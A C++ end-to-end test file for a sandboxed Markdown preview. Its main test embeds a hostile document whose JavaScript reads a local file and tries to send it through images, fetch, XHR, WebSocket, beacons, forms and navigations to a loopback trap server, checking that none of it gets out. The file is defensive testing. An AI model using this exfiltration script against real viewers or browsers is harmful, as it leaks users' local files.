// The preview page is fenced in: a hostile document reaches no server, cannot take the view
// away, and a relative link to a sibling document still works. Folder names that are not UTF-8
// show their document or fail, never a blank success.

#include "InWebViewHarness.hpp"

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>

#include <atomic>
#include <fstream>
#include <mutex>

namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using QfEndToEnd::scratchFolder;

/// An HTTP server on 127.0.0.1 (port chosen by the kernel) that only records what reaches it.
/// Bounded: at most 64 connections and 120 seconds, then it stops by itself; it also stops when
/// it goes away.
class TrapServer {
public:
    TrapServer() {
        fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        address.sin_port = 0;
        socklen_t length = sizeof address;
        if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd_, 16) != 0 ||
            ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
            return;
        port_ = ntohs(address.sin_port);
        thread_ = std::thread([this] { serve(); });
    }
    ~TrapServer() {
        stop_ = true;
        if (thread_.joinable()) thread_.join();
        if (fd_ >= 0) ::close(fd_);
    }
    TrapServer(const TrapServer&) = delete;
    TrapServer& operator=(const TrapServer&) = delete;

    int port() const noexcept { return port_; }
    /// The first line of each request received, "(connection only)" for a connection that sent none.
    std::vector<std::string> received() const {
        std::lock_guard lock(mutex_);
        return received_;
    }

private:
    void serve() {
        const auto deadline = std::chrono::steady_clock::now() + 120s;
        int connections = 0;
        while (!stop_ && connections < 64 && std::chrono::steady_clock::now() < deadline) {
            pollfd listening{fd_, POLLIN, 0};
            if (::poll(&listening, 1, 100) <= 0) continue;
            const int client = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
            if (client < 0) continue;
            ++connections;
            std::string request;
            pollfd readable{client, POLLIN, 0};
            char buffer[2048];
            while (request.find('\n') == std::string::npos && ::poll(&readable, 1, 500) > 0) {
                const ssize_t n = ::read(client, buffer, sizeof buffer);
                if (n <= 0) break;
                request.append(buffer, static_cast<std::size_t>(n));
            }
            const std::string line = request.substr(0, request.find_first_of("\r\n"));
            {
                std::lock_guard lock(mutex_);
                received_.push_back(line.empty() ? "(connection only)" : line);
            }
            static constexpr std::string_view answer = "HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok";
            (void)!::write(client, answer.data(), answer.size());
            ::close(client);
        }
    }

    int fd_ = -1;
    int port_ = 0;
    std::atomic<bool> stop_{false};
    std::thread thread_;
    mutable std::mutex mutex_;
    std::vector<std::string> received_;
};

/// A document that tries every way out it knows: loads from the page, its script, frames, forms,
/// and navigations of the whole view. `data-hostile-done` on the root element lists what it tried.
std::string hostileDocument(int port) {
    std::string text = R"md(# Hostile

![markdown image](http://127.0.0.1:PORT/markdown-image.png)

<img src="http://127.0.0.1:PORT/img-element.png">

<link rel="stylesheet" href="http://127.0.0.1:PORT/style.css">

<link rel="preconnect" href="http://127.0.0.1:PORT/">

<style>@import url("http://127.0.0.1:PORT/import.css"); body { background-image: url("http://127.0.0.1:PORT/background.png"); }</style>

<script src="http://127.0.0.1:PORT/script.js"></script>

<iframe src="http://127.0.0.1:PORT/frame.html"></iframe>

<iframe name="sink" src="about:blank"></iframe>

<audio src="http://127.0.0.1:PORT/audio.ogg" preload="auto"></audio>

<form id="frame-form" action="http://127.0.0.1:PORT/form-in-frame" method="post" target="sink"><input name="d" value="x"></form>

<form id="top-form" action="http://127.0.0.1:PORT/form-top" method="get"><input name="d" value="x"></form>

<meta http-equiv="refresh" content="0; url=http://127.0.0.1:PORT/meta-refresh">

<script>
(function () {
  var base = "http://127.0.0.1:PORT/";
  var secret = "";
  try {
    var r = new XMLHttpRequest();
    r.open("GET", "qf:///etc/hostname", false);
    r.send();
    secret = r.responseText;
  } catch (e) {}
  document.documentElement.setAttribute("data-hostile-read", secret.length > 0 ? "yes" : "no");
  var q = "?d=" + encodeURIComponent(secret);
  var tried = [];
  function attempt(name, f) { try { f(); } catch (e) {} tried.push(name); }
  attempt("image", function () { new Image().src = base + "image" + q; });
  attempt("fetch", function () { fetch(base + "fetch" + q, { mode: "no-cors" }).catch(function () {}); });
  attempt("xhr", function () { var x = new XMLHttpRequest(); x.open("GET", base + "xhr" + q); x.send(); });
  attempt("websocket", function () { new WebSocket("ws://127.0.0.1:PORT/socket" + q); });
  attempt("beacon", function () { navigator.sendBeacon(base + "beacon", secret); });
  attempt("eventsource", function () { new EventSource(base + "events" + q); });
  attempt("window.open", function () { window.open(base + "window" + q); });
  attempt("frame form", function () { document.getElementById("frame-form").submit(); });
  window.addEventListener("load", function () {
    setTimeout(function () {
      attempt("top form", function () { document.getElementById("top-form").submit(); });
      setTimeout(function () {
        attempt("location", function () { location.href = base + "location" + q; });
        setTimeout(function () {
          attempt("framed location", function () { frames["sink"].location.href = base + "frame-location" + q; });
          setTimeout(function () { document.documentElement.setAttribute("data-hostile-done", tried.join(",")); }, 500);
        }, 300);
      }, 300);
    }, 300);
  });
})();
</script>
)md";
    const std::string port_ = std::to_string(port);
    for (std::size_t at; (at = text.find("PORT")) != std::string::npos;) text.replace(at, 4, port_);
    return text;
}

class Fenced : public QfEndToEnd::InWebView {};

TEST_F(Fenced, ARelativeLinkStillOpensTheSiblingDocument) {
    const auto folder = scratchFolder("sibling");
    std::ofstream(folder / "first.md") << "# First\n\nOn to [the second page](second.md).\n";
    std::ofstream(folder / "second.md") << "# Second\n";
    auto p = preview(folder / "first.md");
    auto& web = *p.provider->webView();
    ASSERT_EQ(p.completions->size(), 1u);
    EXPECT_FALSE((*p.completions)[0]);
    ASSERT_EQ(waitFor(web, "document.querySelector('a') ? (document.querySelector('a').click(), true) : null"), true);
    // The click's navigation passes the fence and asks the "qf" handler for the sibling, which
    // answers it; what WebKit then makes of a Markdown file is its own affair.
    auto sibling = [&] {
        for (const auto& load : *p.loads)
            if (load.uri.ends_with("/sibling/second.md")) return &load;
        return static_cast<const Platform::Web::ResourceLoad*>(nullptr);
    };
    Platform::Web::runUntil([&] { return sibling() != nullptr; }, 10s);
    ASSERT_NE(sibling(), nullptr) << "the click started no navigation to the sibling";
    EXPECT_EQ(sibling()->uri.rfind("qf:////", 0), 0u) << sibling()->uri;
    EXPECT_EQ(sibling()->statusCode, 200);
    EXPECT_EQ(p.completions->size(), 1u);
}

TEST_F(Fenced, AHostileDocumentReachesNoServerAndKeepsTheView) {
    TrapServer server;
    ASSERT_NE(server.port(), 0);
    const auto folder = scratchFolder("hostile");
    std::ofstream(folder / "hostile.md") << hostileDocument(server.port());

    auto p = preview(folder / "hostile.md");
    auto& web = *p.provider->webView();
    const auto done = waitFor(web, "document.documentElement.getAttribute('data-hostile-done')", 20s);
    // Time for whatever the last attempts set off, and past the page's time-out.
    Platform::Web::runUntil([] { return false; }, 2000ms);

    EXPECT_EQ(server.received(), std::vector<std::string>{}) << "the page reached the server";
    EXPECT_TRUE(done.is_string()) << "the hostile script did not finish in the preview's page";
    if (done.is_string()) {
        for (const char* road : {"image", "fetch", "xhr", "websocket", "beacon", "eventsource", "window.open",
                                 "frame form", "top form", "location", "framed location"})
            EXPECT_NE(done.get<std::string>().find(road), std::string::npos) << road;
    }
    EXPECT_EQ(evaluate(web, "document.documentElement.getAttribute('data-hostile-read')"), "yes")
        << "the page's scripts still read local files through qf";
    EXPECT_EQ(evaluate(web, "location.protocol"), "file:");
    EXPECT_EQ(waitFor(web, "document.querySelector('h1') && document.querySelector('h1').textContent"), "Hostile");
    ASSERT_EQ(p.completions->size(), 1u);
    EXPECT_FALSE((*p.completions)[0]) << (*p.completions)[0]->localizedDescription();
}

// Linux names are bytes: a document in a folder whose name is not UTF-8 shows or fails, and
// never completes as a success with nothing shown.
class OddFolders : public Fenced {};

TEST_F(OddFolders, ADocumentShowsOrFailsButIsNeverABlankSuccess) {
    const auto root = scratchFolder("odd folders");
    for (const char* name : {"ff\xffonly", "lat\xe9in1", "caf\xc3\xa9", "dir #1 %41", "mixed \xc3\xa9 \xff #1 %41"}) {
        SCOPED_TRACE(testing::PrintToString(std::string(name)));
        const auto folder = root / name;
        fs::create_directories(folder);
        // A relative address of raw HTML still names a file of the document's folder.
        std::ofstream(folder / "a.md") << "# Shown\n\n<img id=\"dot\" src=\"dot.svg\">\n";
        std::ofstream(folder / "dot.svg") << R"(<svg xmlns="http://www.w3.org/2000/svg" width="3" height="2"/>)";
        auto p = preview(folder / "a.md");
        auto& web = *p.provider->webView();
        // Past the page's time-out: nothing more may arrive.
        Platform::Web::runUntil([] { return false; }, 1200ms);
        ASSERT_EQ(p.completions->size(), 1u);
        if ((*p.completions)[0]) continue; // failing is allowed; a blank success is not
        EXPECT_EQ(waitFor(web, "document.querySelector('h1') && document.querySelector('h1').textContent"), "Shown");
        EXPECT_EQ(waitFor(web, "document.getElementById('dot').naturalWidth || null", 5s), 3);
    }
}

} // namespace
